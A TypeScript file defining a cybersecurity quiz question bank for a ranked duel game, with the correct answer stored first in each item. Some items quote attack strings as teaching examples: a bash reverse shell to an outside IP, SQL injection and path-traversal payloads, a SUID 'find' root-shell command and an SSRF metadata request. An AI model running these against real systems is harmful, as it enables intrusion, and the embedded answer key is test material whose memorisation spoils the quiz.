export type DuelTier = 'beginner' | 'intermediate' | 'advanced';

export interface DuelOption {
  id: string;
  text: string;
  isCorrect: boolean;
}

/** One question of the arena's local table. The correct option is stored first; show options shuffled. */
export interface DuelQuestion {
  id: string;
  tier: DuelTier;
  minElo: number;
  question: string;
  codeSnippet: string;
  options: DuelOption[];
  timeLimitSec: number;
}

const TIER_BY_LETTER: Record<string, { tier: DuelTier; minElo: number }> = {
  b: { tier: 'beginner', minElo: 0 },
  m: { tier: 'intermediate', minElo: 1200 },
  a: { tier: 'advanced', minElo: 1600 },
};

const LONGER_CLOCK = new Set(['pvp_a2', 'pvp_a5', 'pvp_a6', 'pvp_a8', 'pvp_a9', 'pvp_a10']);

/** A frozen record from its id, texts and options (the correct one first). */
function duel(id: string, question: string, codeSnippet: string, options: [string, string, string, string]): Readonly<DuelQuestion> {
  const { tier, minElo } = TIER_BY_LETTER[id.charAt(4)];
  const short = id.slice(4);
  return Object.freeze({
    id,
    tier,
    minElo,
    question,
    codeSnippet,
    options: Object.freeze(options.map((text, i) => Object.freeze({ id: `${short}_${i + 1}`, text, isCorrect: i === 0 }))) as DuelOption[],
    timeLimitSec: LONGER_CLOCK.has(id) ? 12 : 10,
  });
}

export const duelQuestions: readonly Readonly<DuelQuestion>[] = Object.freeze([
  // Beginner
  duel('pvp_b1', 'Which command prints the absolute path of the directory your shell is currently working in?',
    'analyst@soc:~/logs$ [COMMAND]\n/home/analyst/logs', ['pwd', 'cd', 'ls', 'echo $SHELL']),
  duel('pvp_b2', 'Which ls option also lists hidden entries, such as .bashrc, whose names begin with a dot?',
    '$ ls [FLAG] /home/analyst', ['-a', '-l', '-h', '-R']),
  duel('pvp_b3', 'After running this command, which permissions does the owning group have on deploy.sh?',
    '$ chmod 750 deploy.sh', ['Read and execute', 'Read, write and execute', 'Read only', 'No permissions']),
  duel('pvp_b4', 'Which command prints the name of the user that the current shell session is running as?',
    '$ [COMMAND]\nanalyst', ['whoami', 'hostname', 'uname', 'pwd']),
  duel('pvp_b5', 'A firewall rule must allow remote administration over SSH. Which TCP port does SSH use by default?',
    'allow tcp from any to 10.0.0.5 port [PORT]', ['22', '23', '21', '3389']),
  duel('pvp_b6', 'Which TCP port does a web server listen on by default for HTTPS, that is, HTTP over TLS?',
    'https://portal.example.com:[PORT]/login', ['443', '80', '8080', '993']),
  duel('pvp_b7', 'A browser requests an admin page without valid credentials. Which status code asks it to authenticate?',
    'GET /admin HTTP/1.1\nHTTP/1.1 [CODE]\nWWW-Authenticate: Basic realm="admin"', ['401', '403', '404', '500']),
  duel('pvp_b8', 'Which of these IPv4 addresses belongs to one of the private ranges defined in RFC 1918?',
    'Task: pick the address that is not routed on the public internet', ['172.20.14.7', '172.32.0.5', '192.169.1.10', '11.0.0.1']),
  duel('pvp_b9', 'A flood of requests takes the web shop offline and customers cannot reach it. Which security goal is attacked?',
    'ALERT: 2.1M req/s from 40k IPs -> shop.example.com', ['Availability', 'Integrity', 'Confidentiality', 'Non-repudiation']),
  duel('pvp_b10', 'Which tool sends ICMP echo requests to check whether a remote host is reachable on the network?',
    '$ [COMMAND] -c 4 10.0.0.1\n64 bytes from 10.0.0.1: icmp_seq=1 ttl=64', ['ping', 'netstat', 'nslookup', 'curl']),
  duel('pvp_b11', 'An e-mail to a payroll clerk names her manager and a real supplier and asks her to change its bank details. What is it?',
    'From: j.rossi@supp1ier-invoices.com\nTo: anna.b@corp.example', ['Spear phishing', 'Watering hole attack', 'Vishing', 'Pharming']),
  duel('pvp_b12', 'Which protocol translates a host name such as mail.example.com into the IP address of that host?',
    '$ nslookup mail.example.com\nAddress: 203.0.113.25', ['DNS', 'DHCP', 'ARP', 'SNMP']),
  // Intermediate
  duel('pvp_m1', 'Which Nmap option runs a TCP SYN (half-open) scan that never completes the three-way handshake?',
    '# nmap [FLAG] -p 1-1024 10.0.0.0/24', ['-sS', '-sT', '-sU', '-sV']),
  duel('pvp_m2', "Which HTTP response header, with the value shown, forbids every page, the site's own included, from embedding this one?",
    'HTTP/1.1 200 OK\n[HEADER]: DENY', ['X-Frame-Options', 'X-Content-Type-Options', 'Strict-Transport-Security', 'Referrer-Policy']),
  duel('pvp_m3', 'In a TCP three-way handshake, which segment does the server send back after the client\'s first SYN?',
    '10:01:02 10.0.0.9.51234 > 10.0.0.5.443: Flags [S]', ['SYN-ACK', 'ACK', 'RST', 'FIN-ACK']),
  duel('pvp_m4', 'The listing shows an s in the group\'s execute position of this directory. Which special permission is set?',
    'drwxrwsr-x 2 root devs 4096 Mar 3 09:12 share', ['SetGID', 'SetUID', 'Sticky bit', 'Append-only attribute']),
  duel('pvp_m5', 'Forged replies map the gateway\'s IP address to the attacker\'s MAC on every host of the LAN. What attack is this?',
    '$ arp -a\n? (192.168.1.1) at 00:0c:29:aa:bb:cc [ether] on eth0', ['ARP cache poisoning', 'DNS cache poisoning', 'MAC flooding', 'DHCP starvation']),
  duel('pvp_m6', 'Which user name makes this login query skip the password check by commenting out the rest of the line?',
    "SELECT * FROM users WHERE name='[INPUT]' AND pass='x'", ["admin'-- -", 'admin"-- -', 'admin-- -', "admin' AND '1'='2"]),
  duel('pvp_m7', 'A JSON Web Token is made of three parts separated by dots. Which parts are they, in their order?',
    'eyJhbGciOiJIUzI1NiJ9.eyJpZCI6NDJ9.dW_SvwQIfAQe9WGOqvCuWxekPFMeZR4dzRq6PdkSC6c', ['Header, payload, signature', 'Payload, header, signature', 'Header, signature, payload', 'Key ID, claims, checksum']),
  duel('pvp_m8', 'Which cookie attribute stops page scripts from reading the session cookie through document.cookie?',
    'Set-Cookie: sid=9f2c1e; Secure; [ATTRIBUTE]; Path=/', ['HttpOnly', 'SameSite=Lax', 'Domain=example.com', 'Max-Age=3600']),
  duel('pvp_m9', 'Which defence lets a server keep answering new SYNs during a SYN flood without storing half-open state?',
    'tcp 0 0 10.0.0.8:443  SYN_RECV  (x 65535, backlog full)', ['SYN cookies', 'TCP keepalive', 'Nagle\'s algorithm', 'TCP window scaling']),
  duel('pvp_m10', 'Why does an attacker choose a reverse shell rather than a bind shell against a host behind a firewall?',
    'victim$ bash -i >& /dev/tcp/198.51.100.7/4444 0>&1', [
      'The victim connects outward, which firewalls usually allow',
      'Bash encrypts /dev/tcp traffic, so the firewall cannot read it',
      'The listener gets root rights on the victim whatever the user',
      'The shell keeps running after the victim host is rebooted',
    ]),
  duel('pvp_m11', 'Which value of the file parameter tries to read the system password file through path traversal?',
    'GET /download?file=[PAYLOAD] HTTP/1.1', ['../../../../etc/passwd', '<script>alert(1)</script>', "' OR 1=1-- -", '; cat /etc/passwd']),
  duel('pvp_m12', 'Which Wireshark display filter shows only the HTTP traffic sent to or from the host 10.0.0.5?',
    'Apply a display filter ... [FILTER]', ['ip.addr == 10.0.0.5 && http', 'host 10.0.0.5 and port 80', 'ip.src == 10.0.0.5 || tcp', 'ip.dst == 10.0.0.5 && dns']),
  // Advanced
  duel('pvp_a1', 'In a 64-bit x86 stack buffer overflow, which register does the attacker aim to control to redirect execution?',
    '(gdb) info registers\n[REGISTER]  0x0000414141414141', ['RIP', 'RSP', 'RAX', 'RBP']),
  duel('pvp_a2', 'An RSA public key publishes n and e. The secrecy of the private key rests on the hardness of which problem?',
    '$ ssh-keygen -t rsa -b 4096\npublic key: (n, e)   private key: d', ['Factoring large integers', 'Computing discrete logarithms', 'Finding hash collisions', 'Solving the knapsack problem']),
  duel('pvp_a3', 'An SSRF flaw makes the server fetch any URL. Which address reaches the cloud instance metadata service?',
    'POST /api/preview {"url": "http://[ADDRESS]/latest/meta-data/"}', ['169.254.169.254', '127.0.0.53', '10.0.0.1', '192.0.2.1']),
  duel('pvp_a4', 'Which defence loads the stack, heap and shared libraries at different addresses on every run of a program?',
    'run 1: libc @ 0x7f3a1c200000\nrun 2: libc @ 0x7f91e4a00000', ['ASLR', 'DEP / NX bit', 'Stack canaries', 'Full RELRO']),
  duel('pvp_a5', 'With a non-executable stack, the exploit chains short code sequences that each end in ret. What is this technique?',
    '0x401a3c: pop rdi ; ret\n0x40117e: pop rsi ; pop r15 ; ret', ['Return-oriented programming', 'Heap spraying', 'Shellcode injection', 'Format string attack']),
  duel('pvp_a6', 'A setuid program checks a path with access(), then opens it. Which flaw lets an attacker swap the file in between?',
    'if (access(path, W_OK) == 0)\n    fd = open(path, O_WRONLY);', ['TOCTOU race condition', 'Integer overflow', 'Use-after-free', 'Off-by-one error']),
  duel('pvp_a7', 'A search for SUID files lists /usr/bin/find, owned by root. Which command abuses it to get a root shell?',
    '$ find / -perm -4000 -type f 2>/dev/null\n/usr/bin/find', ['find . -exec /bin/sh -p \\; -quit', 'find / -name sh -exec ls -l {} \\;', 'sudo -l /usr/bin/find', 'chmod u+s /bin/sh']),
  duel('pvp_a8', 'For CBC ciphertexts the server answers bad padding differently from a bad MAC. Which attack does this enable?',
    'POST /token -> 500 PaddingException\nPOST /token -> 403 BadSignature', ['Padding oracle attack', 'Length extension attack', 'Birthday attack', 'Downgrade attack']),
  duel('pvp_a9', "SMB signing is not required on the file servers. Which attack forwards a victim's authentication attempt to them in real time?",
    '[*] 10.0.0.20:445  Message signing: disabled', ['NTLM relay', 'Pass-the-hash', 'Pass-the-ticket', 'Offline NTLMv2 cracking']),
  duel('pvp_a10', 'An AS originates a more specific prefix of another network\'s address block and draws its traffic. What is this?',
    'announce 203.0.113.0/25 origin AS64512 (holder: AS64500)', ['BGP route hijacking', 'BGP route leak', 'AS path prepending', 'ICMP redirect attack']),
]);

const byId = new Map(duelQuestions.map((q) => [q.id, q]));

/** The table's question with that id, if any. */
export function findDuelQuestion(id: unknown): Readonly<DuelQuestion> | undefined {
  return typeof id === 'string' ? byId.get(id) : undefined;
}
